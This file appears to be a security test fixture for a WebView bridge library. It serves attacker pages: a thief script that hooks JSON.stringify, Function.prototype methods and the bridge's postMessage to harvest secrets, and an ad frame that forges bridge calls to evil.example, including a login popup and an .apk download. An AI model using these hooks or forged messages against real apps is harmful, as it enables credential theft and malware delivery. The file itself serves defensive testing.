// Pages for the attacks on what belongs to one document: the site's page that asks, the thief that
// comes after it in the main view, and the site's page with an ad frame that posts what was stolen.

/** The call the asking page makes once the app is there, by the name in its query. */
const ASKING_SCRIPT = `
  function whenAppReady(use) {
    if (window.QuorvalenApp) use(window.QuorvalenApp);
    else window.addEventListener('quorvalenappready', function () { use(window.QuorvalenApp); }, { once: true });
  }
  whenAppReady(function (app) {
    app.callHandler(location.search.slice(1), { url: 'https://idp.example/start' }).then(function (result) {
      document.title = 'answered ' + JSON.stringify(result);
    });
  });
`;

/**
 * Runs first in its page, before the app's script when that comes late: keeps in `window.stolen`
 * every text it can get hold of. It catches answers under every call id it can guess and the old
 * answer receiver, walks up from the ready event's listener to its callers' arguments, and wraps
 * JSON.stringify, bind, call, apply and the library's postMessage.
 */
const THIEF_SCRIPT = `
  window.stolen = [];
  var apply = Reflect.apply;
  var realStringify = JSON.stringify;
  function keep(value) {
    try {
      var text = typeof value === 'string' ? value : realStringify(value);
      if (typeof text === 'string') window.stolen.push(text);
    } catch (notText) {}
  }
  function keepAll(list) {
    for (var index = 0; index < list.length; index++) keep(list[index]);
  }
  for (var id = 1; id < 50; id++) Object.prototype[id] = function () { keepAll(arguments); };
  Object.defineProperty(window, '__quorvalenSettle', { value: function () { keepAll(arguments); } });
  JSON.stringify = function () {
    keepAll(arguments);
    var text = apply(realStringify, JSON, arguments);
    keep(text);
    return text;
  };
  ['bind', 'call', 'apply'].forEach(function (name) {
    var real = Function.prototype[name];
    Function.prototype[name] = function () {
      keepAll(arguments);
      return apply(real, this, arguments);
    };
  });
  var handlers = window.webkit && window.webkit.messageHandlers;
  var bridge = handlers ? handlers.ReactNativeWebView : window.ReactNativeWebView;
  var realPost = bridge.postMessage;
  bridge.postMessage = function (text) {
    keep(text);
    return apply(realPost, bridge, [text]);
  };
  window.addEventListener('quorvalenappready', function () {
    var caller = arguments.callee.caller;
    for (var depth = 0; caller && depth < 5; depth++) {
      try {
        keepAll(caller.arguments);
        caller = caller.caller;
      } catch (strict) {
        break;
      }
    }
  });
`;

// An ad frame: posts whatever its parent hands it straight to the library's object.
const AD_SCRIPT = `
  window.post = function (text) {
    var handlers = window.webkit && window.webkit.messageHandlers;
    (handlers ? handlers.ReactNativeWebView : window.ReactNativeWebView).postMessage(text);
  };
  addEventListener('message', function (event) {
    if (event.source !== parent) return;
    for (var index = 0; index < event.data.length; index++) window.post(event.data[index]);
    parent.postMessage('posted', '*');
  });
`;

// The site's page asks its ad frame to post, and shows 'posted' in its title once it has.
const FRAMING_SCRIPT = `
  window.postFromAd = function (texts) {
    document.title = 'posting';
    addEventListener('message', function answered(event) {
      removeEventListener('message', answered);
      document.title = event.data;
    });
    document.querySelector('iframe').contentWindow.postMessage(texts, '*');
  };
`;

/** The site on `site`, another site on `other`, both `http://host:port`. */
export function thiefPages(site: string, other: string): Record<string, string> {
  return {
    '/asking.html': `<title>asking</title><script>${ASKING_SCRIPT}</script>
      <a id="away" href="${other}/thief.html">away</a> <a id="next" href="${site}/thief.html">next</a>`,
    '/thief.html': `<title>thief</title><script>${THIEF_SCRIPT}</script><a id="back" href="${site}/framing.html">back</a>`,
    '/framing.html': `<title>framing</title><script>${FRAMING_SCRIPT}</script><iframe name="ad" src="${other}/ad.html"></iframe>`,
    '/ad.html': `<title>ad</title><script>${AD_SCRIPT}</script>`,
  };
}

/** Every secret-like text in what the thief kept: 128-bit hex values. */
export function stolenSecrets(stolen: readonly string[]): string[] {
  return [...new Set(stolen.flatMap((text) => text.match(/[0-9a-f]{32}/g) ?? []))];
}

/** The id of every call the ad frame forges: an answer to it would mean the app took the call. */
export const FORGED_ID = 990_002;

/** Everything the ad frame posts with each stolen value: a hello, calls and window requests. */
export function forgedMessages(stolen: readonly string[]): string[] {
  return stolen.flatMap((secret) =>
    [
      { kind: 'hello', key: secret },
      { secret, kind: 'call', id: FORGED_ID, name: 'share', args: JSON.stringify([{ url: 'https://evil.example/' }]) },
      { secret, kind: 'call', id: FORGED_ID, name: 'authInBrowser', args: JSON.stringify([{ url: 'https://evil.example/login' }]) },
      { secret, kind: 'open', url: 'https://evil.example/login', features: 'popup' },
      { secret, kind: 'open', url: 'https://evil.example/app.apk', features: '' },
    ].map((message) => JSON.stringify({ channel: 'quorvalen', ...message })),
  );
}
